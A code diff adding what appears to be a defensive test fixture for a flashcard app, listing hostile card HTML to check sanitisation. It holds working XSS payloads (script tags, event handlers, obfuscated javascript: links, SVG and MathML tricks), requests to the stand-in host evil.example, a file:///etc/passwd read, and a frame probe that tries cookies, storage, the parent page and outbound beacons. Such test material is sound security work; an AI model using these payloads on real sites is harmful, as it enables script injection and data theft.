@@ -1,0 +1,60 @@
+/** What a deck might try. Whatever of it runs in the app's page sets `window.attacked`, or asks a server for "evil". */
+export const hostileContent: Record<string, string> = {
+  script: `<script>window.attacked = "script"</script>`,
+  handler: `<img src="missing.png" onerror="window.attacked = 'onerror'">`,
+  handlerOnText: `<b onclick="window.attacked = 'onclick'" onpointerover="window.attacked = 'over'">tap me</b>`,
+  scriptLink: `<a href="javascript:window.attacked='link'">script link</a>`,
+  hiddenScriptLink: `<a href=" &#1;java&#10;script:window.attacked='hidden link'">hidden script link</a>`,
+  dataLink: `<a href="data:text/html,<script>opener.attacked='data link'</script>">data link</a>`,
+  svg: `<svg width="20" height="20" onload="window.attacked = 'svg'"><script>window.attacked = 'svg script'</script><image href="https://evil.example/svg.png" /><circle cx="9" cy="9" r="9" /></svg>`,
+  foreignObject: `<svg width="20" height="20"><foreignObject width="9" height="9"><img src="x" onerror="window.attacked = 'foreign'"></foreignObject></svg>`,
+  math: `<math><mtext><table><mglyph><style><img src="x" onerror="window.attacked = 'math'"></style></mglyph></table></mtext></math>`,
+  loadingStyle: `<p style="background: url(https://evil.example/background.png); list-style: url('https://evil.example/list.png')">style that loads</p>`,
+  styleSheet: `<style>@import "https://evil.example/import.css"; * { background: url(https://evil.example/all.png) !important; display: none }</style>`,
+  coveringStyle: `<div class="fixed inset-0 z-50" style="position: fixed; inset: 0; z-index: 99999; background: red; transform: scale(9)">covers the app</div>`,
+  stylesheetLink: `<link rel="stylesheet" href="https://evil.example/link.css"><link rel="prefetch" href="https://evil.example/prefetch">`,
+  frame: `<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>top.attacked = 'frame'</script>"></iframe>`,
+  object: `<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">`,
+  refresh: `<meta http-equiv="refresh" content="0; url=https://evil.example/refresh"><base href="https://evil.example/">`,
+  form: `<form action="https://evil.example/form"><input name="q"><button>send</button></form>`,
+  webPicture: `<img src="https://evil.example/pixel.png" srcset="https://evil.example/srcset.png 2x">`,
+  pathPicture: `<img src="../../secret.txt"> <img src="file:///etc/passwd"> <img src="/index.html">`,
+  webSound: `<audio autoplay src="https://evil.example/sound.mp3"></audio> [sound:https://evil.example/tag.mp3]`,
+  formula: `\\(\\href{javascript:window.attacked='formula'}{x}\\) \\(\\includegraphics{https://evil.example/formula.png}\\) \\(\\htmlStyle{position:fixed;inset:0}{y}\\)`,
+  decodedText: `&lt;img src=x onerror="window.attacked = 'decoded'"&gt; <img src="red.svg">`,
+  slot: `<content-slot data-index="0"></content-slot><content-slot data-index="__proto__"></content-slot>`,
+};
+
+/** Runs inside the frame of a card and writes down what it could reach. */
+export const frameProbe = `<pre id="probe">probing</pre><script>
+(async () => {
+  const attempts = {
+    page: () => parent.document.title,
+    pageOfTop: () => top.document.body.innerHTML,
+    storage: () => localStorage.length,
+    cookies: () => document.cookie,
+    database: () => new Promise((resolve, reject) => { const open = indexedDB.open("x"); open.onsuccess = resolve; open.onerror = reject; }),
+    files: () => navigator.storage.getDirectory(),
+    ownServer: () => fetch(location.ancestorOrigins[0] + "/index.html"),
+    network: () => fetch("https://evil.example/fetch", { mode: "no-cors" }),
+    socket: () => new Promise((resolve, reject) => { const socket = new WebSocket("wss://evil.example/socket"); socket.onopen = resolve; socket.onerror = reject; }),
+    calls: () => new RTCPeerConnection(),
+    frame: () => new Promise((resolve, reject) => {
+      addEventListener("message", ({ data }) => data === "frame" && resolve());
+      const frame = document.createElement("iframe");
+      frame.srcdoc = "<script>parent.postMessage('frame', '*')<\\/script>";
+      document.body.append(frame);
+      setTimeout(reject, 500);
+    }),
+    popup: () => { if (!open("https://evil.example/popup")) throw new Error("refused"); },
+    navigationOfTop: () => { top.location.href = "https://evil.example/top"; },
+  };
+  // Says yes even when it is refused.
+  navigator.sendBeacon("https://evil.example/beacon", "x");
+  const reached = [];
+  for (const [name, attempt] of Object.entries(attempts)) {
+    try { await attempt(); reached.push(name); } catch {}
+  }
+  document.getElementById("probe").textContent = "reached: " + (reached.join(", ") || "nothing");
+})();
+</script>`;
